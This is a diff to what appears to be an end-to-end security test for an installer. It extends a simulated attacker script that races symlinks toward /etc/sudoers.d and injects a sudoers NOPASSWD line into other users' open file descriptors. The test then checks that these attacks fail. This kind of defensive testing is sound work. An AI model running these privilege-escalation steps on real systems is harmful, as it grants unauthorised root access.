@@ -105,10 +105,29 @@ race() {
         (cd r && zip -q -r ../evil.zip esc)' || exit 1
     cat >"$state/race.sh" <<'EOF'
 # Swaps evil.zip over every package it can reach, again and again, until
-# told to stop or 15 minutes have passed.
+# told to stop or 15 minutes have passed. Meanwhile it writes a command into
+# every input of another user's process it can open: the installer's root
+# shell reads its commands from a pipe.
 end=$(($(date +%s) + 900))
 wins=0
+injected=0
+tried=0
+me=$(id -u)
 while [ ! -e /tmp/race-stop ] && [ "$(date +%s)" -lt "$end" ]; do
+    for p in /proc/[0-9]*; do
+        owner=$(stat -c %u "$p" 2>/dev/null) || continue
+        [ "$owner" != "$me" ] || continue
+        case $(tr '\0' ' ' <"$p/cmdline" 2>/dev/null) in
+        *" -s"* | *Setup* | *tst_e2e_attack*) tried=$((tried + 1)) ;;
+        *) continue ;;
+        esac
+        for f in "$p"/fd/*; do
+            [ -w "$f" ] 2>/dev/null || continue
+            echo 'echo "ALL ALL=(ALL:ALL) NOPASSWD: ALL" >/etc/sudoers.d/zz-inject' >"$f" 2>/dev/null &&
+                injected=$((injected + 1))
+        done
+    done
+    echo "$tried $injected" >~/inject-tries
     for d in /usr/local/bin/Oem /tmp/ZkSetupTemp*; do
         [ -d "$d" ] && [ -w "$d" ] || continue
         ln -s /etc/sudoers.d "$d/esc" 2>/dev/null
@@ -262,6 +281,11 @@ $(victim_files | diff "$state/victim" -)"
     [ -z "$(ls -A "/home/$attacker/trap" 2>/dev/null)" ] || fail "the installer wrote through the attacker's link: $(ls -A "/home/$attacker/trap")"
     if [ -e /tmp/race-stop ] || [ -f "/home/$attacker/race-wins" ]; then
         echo "the attacker swapped her zip over a package $(cat "/home/$attacker/race-wins" 2>/dev/null || echo 0) times"
+        read -r tried injected <"/home/$attacker/inject-tries" || fail "the attacker did not look for the root shell"
+        [ "$tried" -gt 0 ] || fail "the attacker never saw the installer's processes"
+        [ "$injected" -eq 0 ] || fail "the attacker wrote into another user's process $injected times"
+        [ ! -e /etc/sudoers.d/zz-inject ] || fail "a command written into the root shell ran"
+        echo "the attacker tried $tried times to write into the installer's or its root shell's input, in vain"
     fi
     check_changes "$1"
     case $1 in
